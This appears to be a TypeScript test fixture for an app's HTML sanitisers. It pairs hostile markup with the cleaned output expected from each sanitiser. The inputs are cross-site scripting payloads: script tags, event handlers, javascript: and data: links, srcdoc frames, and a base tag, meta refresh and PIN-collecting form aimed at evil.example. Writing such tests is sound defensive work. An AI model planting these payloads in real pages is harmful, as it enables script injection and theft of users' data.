/**
 * Markup that tries to run code, to leave or cover the app, or to clobber its page, as news texts
 * and feed posts may carry it, each with what every sanitiser of the app leaves of it. A link keeps
 * its text but loses a dangerous address, and is marked with the sanitiser's own way of opening a
 * link (`opens`, e.g. `target="_blank" rel="noopener noreferrer"`).
 */
export function hostileMarkup(opens: string): [string, string, string][] {
  const bareLink = `<a ${opens}>x</a>`;
  const picture = 'https://cdn.example/a.jpg';
  return [
    ['a script element', 'Hej<script>window.hacked = 1</script>', 'Hej'],
    ['a script inside an svg', '<svg><script>window.hacked = 1</script></svg>Hej', 'Hej'],
    ['an svg with a link', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>Hej', 'Hej'],
    ['an onclick handler', '<span onclick="window.hacked = 1">Hej</span>', '<span>Hej</span>'],
    ['an onerror handler', `<img src="${picture}" onerror="window.hacked = 1">`, `<img src="${picture}">`],
    ['a picture’s other addresses', `<img src="${picture}" srcset="javascript:alert(1) 2x">`, `<img src="${picture}">`],
    ['a javascript: link', '<a href="javascript:window.hacked = 1">x</a>', bareLink],
    ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">x</a>', bareLink],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', bareLink],
    ['a data: frame', '<iframe src="data:text/html,<script>parent.hacked = 1</script>"></iframe>Hej', 'Hej'],
    ['a javascript: frame', '<iframe src="javascript:parent.hacked = 1"></iframe>Hej', 'Hej'],
    ['a srcdoc frame', '<iframe srcdoc="<script>parent.hacked = 1</script>"></iframe>Hej', 'Hej'],
    ['a plain http frame', '<iframe src="http://video.example/embed/1"></iframe>Hej', 'Hej'],
    ['a base element', '<base href="https://evil.example/">Hej', 'Hej'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Hej', 'Hej'],
    ['a style element', '<style>body{display:none}</style>Hej', 'Hej'],
    ['a style attribute', '<div style="position:fixed;inset:0">Hej</div>', '<div>Hej</div>'],
    ['a form', '<form action="https://evil.example"><input name="pin"><button>Skicka</button></form>', 'Skicka'],
    ['an object', '<object data="https://evil.example/x.swf"></object>Hej', 'Hej'],
    ['a video', `<video src="${picture}" autoplay></video>Hej`, 'Hej'],
    [
      'an address on another element',
      '<blockquote cite="javascript:alert(1)">Hej</blockquote>',
      '<blockquote>Hej</blockquote>',
    ],
    ['ids and names', '<span id="menu" name="x">Hej</span>', '<span>Hej</span>'],
    ['data attributes and tab stops', '<span data-x="1" tabindex="0" accesskey="m">Hej</span>', '<span>Hej</span>'],
  ];
}
